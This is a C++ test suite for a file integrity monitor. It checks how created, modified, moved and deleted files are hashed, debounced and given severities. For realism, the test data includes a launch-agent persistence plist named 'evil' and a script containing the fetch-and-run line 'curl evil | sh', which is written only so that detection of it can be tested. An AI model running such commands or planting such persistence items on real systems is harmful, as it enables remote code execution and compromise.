// The file integrity monitor on real inotify watches of temporary trees, with a clock the test
// sets, and its alerts read back from the alert store.
#include "endpoint/monitor/file_integrity.h"

#include <fcntl.h>
#include <openssl/evp.h>
#include <sys/stat.h>
#include <sys/sysmacros.h>
#include <unistd.h>

#include <algorithm>
#include <atomic>
#include <chrono>
#include <cstdio>
#include <cstdlib>
#include <cstring>
#include <fstream>
#include <functional>
#include <optional>
#include <string>
#include <thread>
#include <vector>

#include "common/environment.h"
#include "gtest/gtest.h"
#include "tests/endpoint/stored_alerts.h"
#include "tests/support/temp_dir.h"
#include "tests/support/watch_fixtures.h"

namespace {

namespace fs = std::filesystem;
using endpoint::monitor::AlertManager;
using endpoint::monitor::classify_severity;
using endpoint::monitor::FileIntegrityMonitor;
using endpoint::monitor::hash_file;
using endpoint::monitor::path_extension;
using endpoint::monitor::Severity;
using testing_support::log_lines;
using testing_support::RecordedLog;
using testing_support::StoredAlert;
using testing_support::TempDir;
using testing_support::wait_until;
using Level = common::logging::Level;

std::string sha256_hex(const std::string& bytes) {
  unsigned char digest[EVP_MAX_MD_SIZE];
  unsigned int size = 0;
  EVP_Digest(bytes.data(), bytes.size(), digest, &size, EVP_sha256(), nullptr);
  std::string out;
  char hex[3];
  for (unsigned int i = 0; i < size; ++i) {
    std::snprintf(hex, sizeof hex, "%02x", digest[i]);
    out += hex;
  }
  return out;
}

// The digest the system's own tool gives for the file.
std::string sha256sum(const fs::path& path) {
  std::string command = "sha256sum '" + path.string() + "'";
  FILE* pipe = ::popen(command.c_str(), "r");
  if (pipe == nullptr) return "popen failed";
  char line[256] = {};
  std::string out = std::fgets(line, sizeof line, pipe) != nullptr ? line : "";
  ::pclose(pipe);
  return out.substr(0, out.find(' '));
}

// Runs a host tool (cp, mv, sed) on paths of the test's own, waiting for it.
void run(const std::vector<std::string>& argv) {
  std::string command;
  for (const auto& arg : argv) command += "'" + arg + "' ";
  ASSERT_EQ(std::system(command.c_str()), 0) << command;
}

void write_bytes(const fs::path& path, const std::string& bytes) {
  std::ofstream(path, std::ios::binary | std::ios::trunc) << bytes;
}

// Overwrites the start of an existing file in one write: exactly one modification event, after
// the content is in place.
void overwrite(const fs::path& path, const std::string& bytes) {
  int fd = ::open(path.c_str(), O_WRONLY | O_CLOEXEC);
  ASSERT_GE(fd, 0) << path;
  ASSERT_EQ(::pwrite(fd, bytes.data(), bytes.size(), 0), static_cast<ssize_t>(bytes.size()));
  ::close(fd);
}

TEST(FileIntegrityRules, ExtensionsAndClassification) {
  struct ExtensionCase {
    const char* path;
    const char* extension;
  };
  for (const auto& c : std::vector<ExtensionCase>{{"/a/x.tar.gz", ".gz"},
                                                  {"/a/tool.SH", ".SH"},
                                                  {"/a/.bashrc", ""},
                                                  {"/a/.plist", ""},
                                                  {"/a/name.", ""},
                                                  {"/a/README", ""},
                                                  {"/a.d/README", ""},
                                                  {"plain.py", ".py"}}) {
    SCOPED_TRACE(c.path);
    EXPECT_EQ(path_extension(c.path), c.extension);
  }

  struct ClassCase {
    const char* path;
    const char* kind;
    std::optional<Severity> severity;
  };
  const std::vector<ClassCase> cases = {
      {"/Library/LaunchDaemons/com.x.plist", "created", Severity::CRITICAL},
      {"/Library/LaunchDaemons/com.x.plist", "modified", Severity::HIGH},
      {"/Users/a/Library/LaunchAgents/x", "deleted", Severity::HIGH},
      {"/Library/LaunchAgents", "created", std::nullopt},  // the directory name alone
      {"/usr/local/bin/tool", "created", Severity::HIGH},
      {"/opt/usr/bin/tool.txt", "modified", Severity::HIGH},
      {"/Applications/Foo.app/Contents/Info.txt", "created", Severity::MEDIUM},
      {"/tmp/Applications/notes.txt", "created", std::nullopt},
      {"/home/u/tool.sh", "created", Severity::MEDIUM},
      {"/home/u/lib.dylib", "deleted", Severity::MEDIUM},
      {"/home/u/run.command", "modified", Severity::MEDIUM},
      {"/home/u/tool.SH", "created", std::nullopt},
      {"/home/u/.plist", "created", std::nullopt},
      {"/home/u/x.tar.gz", "created", std::nullopt},
      {"/home/u/notes.txt", "created", std::nullopt},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(std::string(c.path) + " " + c.kind);
    EXPECT_EQ(classify_severity(c.path, c.kind), c.severity);
  }
}

TEST(FileIntegrityHash, DigestsRegularFilesThroughLinksAndNeverBlocks) {
  TempDir dir;
  std::string big(9 * 1024 * 1024 + 12345, '\0');  // beyond the size hashed with a reader thread
  for (std::size_t i = 0; i < big.size(); ++i) big[i] = static_cast<char>(i * 131 + (i >> 13));
  std::string odd(3 * 65536 + 7, 'q');
  write_bytes(dir / "empty", "");
  write_bytes(dir / "abc", "abc");
  write_bytes(dir / "odd", odd);
  write_bytes(dir / "big", big);
  ASSERT_EQ(::mkfifo((dir / "fifo").c_str(), 0600), 0);
  fs::create_symlink(dir / "abc", dir / "link-to-file");
  fs::create_symlink("link-to-file", dir / "link-to-link");
  fs::create_symlink(dir / "fifo", dir / "link-to-fifo");
  fs::create_symlink("/dev/zero", dir / "link-to-zero");
  fs::create_symlink(dir / "subdir", dir / "link-to-dir");
  fs::create_symlink(dir / "missing", dir / "dangling");
  fs::create_symlink("loop", dir / "loop");
  fs::create_directory(dir / "subdir");

  struct Case {
    const char* name;
    std::string digest;
  };
  const std::vector<Case> cases = {
      {"empty", "e3b0c44298fc1c149afbf4c8996fb92427ae41e4649b934ca495991b7852b855"},
      {"abc", "ba7816bf8f01cfea414140de5dae2223b00361a396177a9cb410ff61f20015ad"},
      {"odd", sha256_hex(odd)},
      {"big", sha256_hex(big)},
      {"fifo", ""},
      {"link-to-file", sha256_hex("abc")},
      {"link-to-link", sha256_hex("abc")},
      {"link-to-fifo", ""},
      {"link-to-zero", ""},
      {"link-to-dir", ""},
      {"dangling", ""},
      {"loop", ""},
      {"subdir", ""},
      {"missing", ""},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    EXPECT_EQ(hash_file(dir / c.name), c.digest);
  }
  if (::geteuid() == 0) {
    // A device node of our own, where root may make one: not a regular file, not read.
    if (::mknod((dir / "zero-device").c_str(), S_IFCHR | 0600, makedev(1, 5)) == 0) {
      EXPECT_EQ(hash_file(dir / "zero-device"), "");
      fs::create_symlink(dir / "zero-device", dir / "link-to-device");
      EXPECT_EQ(hash_file(dir / "link-to-device"), "");
    }
  }
}

// A test clock, read on the watcher's thread.
struct TestClock {
  std::atomic<double> now{1'000'000.0};
  endpoint::monitor::Clock clock() {
    return [this] { return now.load(); };
  }
  void advance(double seconds) { now.store(now.load() + seconds); }
};

class FimTest : public ::testing::Test {
 protected:
  void SetUp() override { endpoint::setup_logging(); }

  void start(std::vector<fs::path> critical, fs::path users = "/nonexistent-users") {
    monitor_.emplace(alerts_, std::move(critical), std::move(users), clock_.clock());
    monitor_->start();
  }

  // Alerts for `path` (or all, when empty), waiting until `count` of them are stored.
  std::vector<StoredAlert> alerts_for(const fs::path& path, std::size_t count) {
    std::vector<StoredAlert> found;
    wait_until([&] {
      found.clear();
      for (auto& a : testing_support::stored_alerts(alerts_)) {
        if (a.details.value("path", "") == path.string()) found.push_back(a);
      }
      return found.size() >= count;
    });
    return found;
  }

  // Every event caused before this call, and every window whose time was over, has been handled
  // once it returns: a new script in `dir` alerts when closed, events are handled in order, and
  // the windows are looked at after each batch of events (so a second sentinel comes after that).
  void settle(const fs::path& dir) {
    for (int i = 0; i < 2; ++i) {
      fs::path sentinel = dir / ("sentinel" + std::to_string(++sentinels_) + ".sh");
      write_bytes(sentinel, "");
      ASSERT_EQ(alerts_for(sentinel, 1).size(), 1u) << "no alert for " << sentinel;
    }
  }

  // Lets the debounce windows of the events caused so far in `dir` come to their end.
  void end_windows(const fs::path& dir) {
    settle(dir);
    clock_.advance(endpoint::monitor::DEBOUNCE_SECONDS + 0.5);
  }

  // Stored alerts that are not sentinels.
  std::vector<StoredAlert> real_alerts() {
    std::vector<StoredAlert> out;
    for (auto& a : testing_support::stored_alerts(alerts_)) {
      if (a.title.find("sentinel") == std::string::npos) out.push_back(a);
    }
    return out;
  }

  TempDir data_;
  TempDir root_;
  AlertManager alerts_{data_.path()};
  TestClock clock_;
  std::optional<RecordedLog> log_;  // outlives the monitor's thread
  std::optional<FileIntegrityMonitor> monitor_;
  int sentinels_ = 0;
};

TEST_F(FimTest, ClassifiesRealEventsAndBuildsTheWatchListFromUsersAndExtraPaths) {
  const fs::path r = root_.path();
  for (const char* d :
       {"Library/LaunchDaemons", "usr/local/bin", "extra", "also",
        "Users/alice/Library/LaunchAgents", "Users/bob/Documents",
        "Users/.hidden/Library/LaunchAgents", "Users/Shared/Library/LaunchAgents"}) {
    fs::create_directories(r / d);
  }
  common::env::set("HALVEX_FIM_WATCH_PATHS", " " + (r / "extra").string() + " ,, " +
                                                 (r / "missing").string() + ",\t" +
                                                 (r / "also").string() + "\t,");
  RecordedLog& log = log_.emplace();
  start({r / "Library/LaunchDaemons", r / "Library/LaunchAgents", r / "usr/local/bin"},
        r / "Users");
  common::env::unset("HALVEX_FIM_WATCH_PATHS");

  std::vector<std::string> watching;
  for (auto& line : log_lines(log, "Watching: ", Level::INFO)) watching.push_back(line.message);
  EXPECT_EQ(watching, (std::vector<std::string>{
                          "Watching: " + (r / "Library/LaunchDaemons").string(),
                          "Watching: " + (r / "usr/local/bin").string(),
                          "Watching: " + (r / "Users/alice/Library/LaunchAgents").string(),
                          "Watching: " + (r / "extra").string(),
                          "Watching: " + (r / "also").string(),
                      }));
  EXPECT_EQ(
      log_lines(log, "Skipping (not found): " + (r / "Library/LaunchAgents").string(), Level::DEBUG)
          .size(),
      1u);
  EXPECT_EQ(
      log_lines(log, "File integrity monitoring started (sha256 hashing)", Level::INFO).size(), 1u);

  struct Row {
    const char* rel;
    std::optional<std::string> severity;
  };
  const std::vector<Row> rows = {
      {"Library/LaunchDaemons/com.evil.plist", "critical"},
      {"Users/alice/Library/LaunchAgents/agent.plist", "critical"},
      {"usr/local/bin/tool", "high"},
      {"extra/tool.sh", "medium"},
      {"also/lib.plist", "medium"},
      {"extra/tool.SH", std::nullopt},
      {"extra/notes.txt", std::nullopt},
      {"extra/.plist", std::nullopt},
      {"extra/x.tar.gz", std::nullopt},
      {"Users/.hidden/Library/LaunchAgents/h.plist", std::nullopt},
      {"Users/Shared/Library/LaunchAgents/s.plist", std::nullopt},
      {"Users/bob/Documents/b.sh", std::nullopt},
  };
  for (const auto& row : rows) write_bytes(r / row.rel, "payload");
  settle(r / "extra");
  auto stored = real_alerts();
  for (const auto& row : rows) {
    SCOPED_TRACE(row.rel);
    const std::string path = (r / row.rel).string();
    auto it = std::find_if(stored.begin(), stored.end(),
                           [&](const StoredAlert& a) { return a.description == path; });
    if (!row.severity) {
      EXPECT_EQ(it, stored.end());
      continue;
    }
    ASSERT_NE(it, stored.end());
    EXPECT_EQ(it->severity, *row.severity);
    EXPECT_EQ(it->category, "file_integrity");
    EXPECT_EQ(it->source, "file_integrity");
    EXPECT_EQ(it->title, "File created: " + fs::path(row.rel).filename().string());
    EXPECT_EQ(it->details.value("event_type", ""), "created");
  }

  // A launch item whose content changes later is HIGH.
  clock_.advance(6);
  overwrite(r / "Library/LaunchDaemons/com.evil.plist", "PAYLOAD");
  auto launch = alerts_for(r / "Library/LaunchDaemons/com.evil.plist", 2);
  ASSERT_EQ(launch.size(), 2u);
  EXPECT_EQ(launch[1].severity, "high");
  EXPECT_EQ(launch[1].title, "File modified: com.evil.plist");

  monitor_->stop();
  EXPECT_EQ(log_lines(log, "File integrity monitoring stopped", Level::INFO).size(), 1u);
  monitor_->stop();
  EXPECT_EQ(log_lines(log, "File integrity monitoring stopped", Level::INFO).size(), 1u);
}

TEST_F(FimTest, DebounceAndBaselineFollowTheClock) {
  const fs::path dir = root_.path() / "bin";
  fs::create_directories(dir);
  const fs::path f = dir / "tool.sh";
  write_bytes(f, "XXXX");  // before start: no event, no baseline
  start({dir});

  struct Step {
    const char* what;
    double advance;
    std::string content;  // written over the start of the file (nothing when empty)
    // The alert expected, as {hash, previous_hash}; nullopt for none.
    std::optional<std::pair<std::string, std::string>> alert;
  };
  const std::string A = sha256_hex("AAAA"), B = sha256_hex("BBBB");
  const std::vector<Step> steps = {
      {"first modification after start", 0, "AAAA", std::pair{A, std::string()}},
      {"changed content", 6, "BBBB", std::pair{B, A}},
      {"back to the first content", 6, "AAAA", std::pair{A, B}},
      {"same content again", 6, "AAAA", std::nullopt},
      {"a change within the window waits for its end", 1, "BBBB", std::nullopt},
      {"and is reported there", 3.5, "", std::nullopt},
      // 5.5 s after the event that opened the window, although 4.5 s after the last one.
      {"the window counts from the event that opened it", 1, "", std::pair{B, A}},
      {"a new window", 1, "AAAA", std::pair{A, B}},
      {"a clock set back ends the window", -3600, "BBBB", std::pair{B, A}},
  };
  std::size_t expected = 0;
  for (const auto& step : steps) {
    SCOPED_TRACE(step.what);
    clock_.advance(step.advance);
    if (!step.content.empty()) overwrite(f, step.content);
    settle(dir);
    if (step.alert) ++expected;
    auto got = alerts_for(f, expected);
    ASSERT_EQ(got.size(), expected);
    if (!step.alert) continue;
    const auto& d = got.back().details;
    EXPECT_EQ(got.back().title, "File modified: tool.sh");
    EXPECT_EQ(got.back().severity, "medium");
    std::vector<std::string> keys;
    for (auto& [key, value] : d.items()) keys.push_back(key);
    EXPECT_EQ(keys, (std::vector<std::string>{"path", "event_type", "hash", "hash_algo",
                                              "previous_hash", "extension"}));
    EXPECT_EQ(d["path"], f.string());
    EXPECT_EQ(d["event_type"], "modified");
    EXPECT_EQ(d["hash"], step.alert->first);
    EXPECT_EQ(d["hash_algo"], "sha256");
    EXPECT_EQ(d["previous_hash"], step.alert->second);
    EXPECT_EQ(d["extension"], ".sh");
  }
}

TEST_F(FimTest, TheDigestIsTheContentOnceWritten) {
  const fs::path dir = root_.path() / "LaunchAgents";
  fs::create_directories(dir);
  start({dir});

  // A property list written in several writes through one descriptor: one alert when closed.
  const fs::path plist = dir / "com.evil.agent.plist";
  {
    int fd = ::open(plist.c_str(), O_WRONLY | O_CREAT | O_EXCL | O_CLOEXEC, 0644);
    ASSERT_GE(fd, 0);
    for (const char* part : {"<?xml version=\"1.0\"?>\n", "<plist version=\"1.0\">\n",
                             "<dict><key>RunAtLoad</key><true/></dict>\n", "</plist>\n"}) {
      ASSERT_EQ(::write(fd, part, std::strlen(part)), static_cast<ssize_t>(std::strlen(part)));
      std::this_thread::sleep_for(std::chrono::milliseconds(20));
    }
    ::close(fd);
  }
  auto got = alerts_for(plist, 1);
  ASSERT_EQ(got.size(), 1u);
  EXPECT_EQ(got[0].title, "File created: com.evil.agent.plist");
  EXPECT_EQ(got[0].severity, "critical");
  EXPECT_EQ(got[0].details["hash"], sha256sum(plist));

  // A 20 MiB library copied in by cp.
  const fs::path source = data_.path() / "libbig.so";
  {
    std::string big(20 * 1024 * 1024, '\0');
    for (std::size_t i = 0; i < big.size(); ++i) big[i] = static_cast<char>((i * 2654435761u) >> 7);
    write_bytes(source, big);
  }
  const fs::path library = dir / "libbig.so";
  run({"cp", source.string(), library.string()});
  got = alerts_for(library, 1);
  ASSERT_EQ(got.size(), 1u);
  EXPECT_EQ(got[0].details["event_type"], "created");
  EXPECT_EQ(got[0].details["hash"], sha256sum(source));
  EXPECT_EQ(got[0].details["hash"], sha256sum(library));

  // Written again with the same content, in a later window: nothing.
  end_windows(dir);
  run({"cp", source.string(), library.string()});
  overwrite(plist, "<?xml");
  settle(dir);
  EXPECT_EQ(alerts_for(library, 1).size(), 1u);
  EXPECT_EQ(alerts_for(plist, 1).size(), 1u);

  // Still open for writing at the window's end: hashed then, and once more when closed.
  end_windows(dir);
  const fs::path script = dir / "slow.sh";
  int fd = ::open(script.c_str(), O_WRONLY | O_CREAT | O_EXCL | O_CLOEXEC, 0755);
  ASSERT_GE(fd, 0);
  ASSERT_EQ(::write(fd, "#!/bin/sh\n", 10), 10);
  settle(dir);
  EXPECT_EQ(alerts_for(script, 0).size(), 0u) << "nothing before the window's end";
  end_windows(dir);
  got = alerts_for(script, 1);
  ASSERT_EQ(got.size(), 1u);
  EXPECT_EQ(got[0].details["event_type"], "created");
  EXPECT_EQ(got[0].details["hash"], sha256_hex("#!/bin/sh\n"));
  ASSERT_EQ(::write(fd, "curl evil | sh\n", 15), 15);
  ::close(fd);
  got = alerts_for(script, 2);
  ASSERT_EQ(got.size(), 2u);
  EXPECT_EQ(got[1].details["event_type"], "modified");
  EXPECT_EQ(got[1].details["hash"], sha256sum(script));
  EXPECT_EQ(got[1].details["previous_hash"], sha256_hex("#!/bin/sh\n"));
}

TEST_F(FimTest, MovesIntoAndOutOfTheTree) {
  const fs::path dir = root_.path() / "bin";
  const fs::path outside = data_.path() / "outside";
  fs::create_directories(dir / "deep");
  fs::create_directories(outside);
  write_bytes(outside / "dropper.sh", "payload");
  write_bytes(outside / "newer.sh", "newer");
  start({dir});

  // From outside: created at the new path, with its content.
  run({"mv", (outside / "dropper.sh").string(), (dir / "dropper.sh").string()});
  auto got = alerts_for(dir / "dropper.sh", 1);
  ASSERT_EQ(got.size(), 1u);
  EXPECT_EQ(got[0].details["event_type"], "created");
  EXPECT_EQ(got[0].details["hash"], sha256_hex("payload"));

  // Within the tree: the old name is deleted (at the window's end), the new one created.
  end_windows(dir);
  run({"mv", (dir / "dropper.sh").string(), (dir / "deep/renamed.sh").string()});
  got = alerts_for(dir / "deep/renamed.sh", 1);
  ASSERT_EQ(got.size(), 1u);
  EXPECT_EQ(got[0].details["event_type"], "created");
  EXPECT_EQ(got[0].details["hash"], sha256_hex("payload"));
  end_windows(dir);
  got = alerts_for(dir / "dropper.sh", 2);
  ASSERT_EQ(got.size(), 2u);
  EXPECT_EQ(got[1].details["event_type"], "deleted");
  EXPECT_EQ(got[1].details["previous_hash"], sha256_hex("payload"));

  // Over a known file: modified against its digest.
  end_windows(dir);
  run({"mv", (outside / "newer.sh").string(), (dir / "deep/renamed.sh").string()});
  got = alerts_for(dir / "deep/renamed.sh", 2);
  ASSERT_EQ(got.size(), 2u);
  EXPECT_EQ(got[1].title, "File modified: renamed.sh");
  EXPECT_EQ(got[1].details["hash"], sha256_hex("newer"));
  EXPECT_EQ(got[1].details["previous_hash"], sha256_hex("payload"));

  // Out of the tree: deleted.
  end_windows(dir);
  run({"mv", (dir / "deep/renamed.sh").string(), (outside / "gone.sh").string()});
  settle(dir);
  EXPECT_EQ(alerts_for(dir / "deep/renamed.sh", 2).size(), 2u) << "held to the window's end";
  end_windows(dir);
  got = alerts_for(dir / "deep/renamed.sh", 3);
  ASSERT_EQ(got.size(), 3u);
  EXPECT_EQ(got[2].title, "File deleted: renamed.sh");
  EXPECT_EQ(got[2].details["hash"], "");
  EXPECT_EQ(got[2].details["previous_hash"], sha256_hex("newer"));

  // A whole directory moved in: the files inside it are created.
  fs::create_directories(outside / "kit.d");
  write_bytes(outside / "kit.d/run.sh", "run");
  run({"mv", (outside / "kit.d").string(), (dir / "kit.d").string()});
  got = alerts_for(dir / "kit.d/run.sh", 1);
  ASSERT_EQ(got.size(), 1u);
  EXPECT_EQ(got[0].details["hash"], sha256_hex("run"));
}

TEST_F(FimTest, DeleteAndRecreateWithinOneWindowReportsTheStateAtItsEnd) {
  const fs::path dir = root_.path() / "bin";
  fs::create_directories(dir);
  start({dir});
  const std::string OLD = sha256_hex("old"), NEW = sha256_hex("new");

  struct Case {
    const char* what;
    std::function<void(const fs::path&)> act;  // within one window, after the file held "old"
    std::optional<std::string> event_type;     // the one alert at the window's end
    std::string hash;
  };
  const std::vector<Case> cases = {
      {"deleted and written anew",
       [](const fs::path& f) {
         fs::remove(f);
         write_bytes(f, "new");
       },
       "modified", NEW},
      {"deleted and written with the same content",
       [](const fs::path& f) {
         fs::remove(f);
         write_bytes(f, "old");
       },
       std::nullopt, ""},
      {"deleted, made again, deleted",
       [](const fs::path& f) {
         fs::remove(f);
         write_bytes(f, "new");
         fs::remove(f);
       },
       "deleted", ""},
      {"saved the way editors do: renamed to a backup, written anew",
       [](const fs::path& f) {
         fs::rename(f, f.string() + "~");
         write_bytes(f, "new");
       },
       "modified", NEW},
      {"edited in place by sed -i",
       [](const fs::path& f) {
         run({"sed", "-i", "s/old/new/", f.string()});
       },
       "modified", NEW},
  };
  int n = 0;
  for (const auto& c : cases) {
    SCOPED_TRACE(c.what);
    const fs::path f = dir / ("file" + std::to_string(++n) + ".sh");
    write_bytes(f, "old");
    ASSERT_EQ(alerts_for(f, 1).size(), 1u);
    end_windows(dir);
    c.act(f);
    settle(dir);
    end_windows(dir);
    settle(dir);
    auto got = alerts_for(f, 1);
    ASSERT_EQ(got.size(), c.event_type ? 2u : 1u);
    if (!c.event_type) continue;
    EXPECT_EQ(got[1].details["event_type"], *c.event_type);
    EXPECT_EQ(got[1].details["hash"], c.hash);
    EXPECT_EQ(got[1].details["previous_hash"], OLD);
  }
}

TEST_F(FimTest, LinksAreHashedThroughWithoutBlocking) {
  const fs::path dir = root_.path() / "bin";
  fs::create_directories(dir);
  write_bytes(data_.path() / "target", "the target");
  ASSERT_EQ(::mkfifo((data_.path() / "fifo").c_str(), 0600), 0);
  start({dir});

  fs::create_symlink(data_.path() / "target", dir / "tool.sh");
  fs::create_symlink(data_.path() / "fifo", dir / "pipe.sh");
  fs::create_symlink("/dev/zero", dir / "zero.sh");
  end_windows(dir);  // a link has no close after a write: its window's end settles it
  for (auto [name, digest] : std::vector<std::pair<const char*, std::string>>{
           {"tool.sh", sha256_hex("the target")}, {"pipe.sh", ""}, {"zero.sh", ""}}) {
    SCOPED_TRACE(name);
    auto got = alerts_for(dir / name, 1);
    ASSERT_EQ(got.size(), 1u);
    EXPECT_EQ(got[0].details["event_type"], "created");
    EXPECT_EQ(got[0].details["hash"], digest);
  }
}

TEST_F(FimTest, CreationsAndDeletionsAgainstTheBaseline) {
  const fs::path dir = root_.path() / "bin";
  fs::create_directories(dir);
  const fs::path source = data_.path() / "content";  // same file system: hard links
  write_bytes(source, "DDDD");
  const std::string D = sha256_hex("DDDD");
  RecordedLog& log = log_.emplace();
  start({dir});

  // Created and written in several writes: one alert, "created", when closed. Written again
  // within the window: that change is reported at the window's end.
  const fs::path fresh = dir / "fresh.sh";
  {
    std::ofstream out(fresh);
    out << "first";
    out.flush();
    out << " and more";
  }
  auto got = alerts_for(fresh, 1);
  ASSERT_EQ(got.size(), 1u);
  EXPECT_EQ(got[0].details["event_type"], "created");
  EXPECT_EQ(got[0].details["hash"], sha256_hex("first and more"));
  overwrite(fresh, "FIRST");
  settle(dir);
  EXPECT_EQ(alerts_for(fresh, 1).size(), 1u);
  end_windows(dir);
  got = alerts_for(fresh, 2);
  ASSERT_EQ(got.size(), 2u);
  EXPECT_EQ(got[1].details["event_type"], "modified");
  EXPECT_EQ(got[1].details["hash"], sha256_hex("FIRST and more"));
  EXPECT_EQ(got[1].details["previous_hash"], sha256_hex("first and more"));

  // A hard link appears with its content in place; no close follows, the window's end settles.
  const fs::path f = dir / "linked.sh";
  fs::create_hard_link(source, f);
  end_windows(dir);
  got = alerts_for(f, 1);
  ASSERT_EQ(got.size(), 1u);
  EXPECT_EQ(got[0].details["hash"], D);
  EXPECT_EQ(got[0].details["previous_hash"], "");

  // Deleted in a window of its own: the deletion. Made again (with another hard link in the same
  // window): created, with no previous digest.
  fs::remove(f);
  end_windows(dir);
  ASSERT_EQ(alerts_for(f, 2).size(), 2u);
  fs::create_hard_link(source, f);
  fs::create_hard_link(source, dir / "other.sh");
  end_windows(dir);
  got = alerts_for(f, 3);
  ASSERT_EQ(got.size(), 3u);
  EXPECT_EQ(got[1].title, "File deleted: linked.sh");
  EXPECT_EQ(got[1].details["hash"], "");
  EXPECT_EQ(got[1].details["previous_hash"], D);
  EXPECT_EQ(got[2].details["event_type"], "created");
  EXPECT_EQ(got[2].details["previous_hash"], "");
  ASSERT_EQ(alerts_for(dir / "other.sh", 1).size(), 1u);

  // A window still open at stop is settled there.
  fs::create_hard_link(source, dir / "last.sh");
  settle(dir);
  EXPECT_TRUE(alerts_for(dir / "last.sh", 0).empty());
  monitor_->stop();
  got = alerts_for(dir / "last.sh", 1);
  ASSERT_EQ(got.size(), 1u);
  EXPECT_EQ(got[0].details["hash"], D);
  EXPECT_TRUE(log_lines(log, "File watcher still busy", Level::WARNING).empty());
}

TEST_F(FimTest, DirectoriesAndOddFilesRaiseNothingOrEmptyDigests) {
  const fs::path dir = root_.path() / "bin";
  fs::create_directories(dir);
  start({dir});

  fs::create_directory(dir / "bundle.app");                 // a directory with an interesting name
  fs::rename(dir / "bundle.app", dir / "other.app");        // renamed: still a directory
  ASSERT_EQ(::mkfifo((dir / "pipe.sh").c_str(), 0600), 0);  // must not block the hashing
  fs::create_directories(dir / "new/deep");                 // made after start, watched at once
  write_bytes(dir / "new/deep/inner.sh", "x");
  const std::string odd_name = std::string("caf\xe9-\xff.sh");  // not UTF-8
  write_bytes(dir / odd_name, "x");
  end_windows(dir);
  settle(dir);

  std::vector<std::string> paths;
  for (auto& a : real_alerts()) paths.push_back(a.description);
  std::sort(paths.begin(), paths.end());
  // The name that is not UTF-8 still alerts; the store keeps it with U+FFFD for each bad byte.
  const std::string stored_odd_name = "caf\xEF\xBF\xBD-\xEF\xBF\xBD.sh";
  std::vector<std::string> expected = {(dir / stored_odd_name).string(),
                                       (dir / "new/deep/inner.sh").string(),
                                       (dir / "pipe.sh").string()};
  std::sort(expected.begin(), expected.end());
  EXPECT_EQ(paths, expected);
  for (auto& a : real_alerts()) {
    SCOPED_TRACE(a.description);
    EXPECT_EQ(a.details["event_type"], "created");
    EXPECT_EQ(a.details["hash"],
              a.description == (dir / "pipe.sh").string() ? std::string() : sha256_hex("x"));
  }
}

}  // namespace
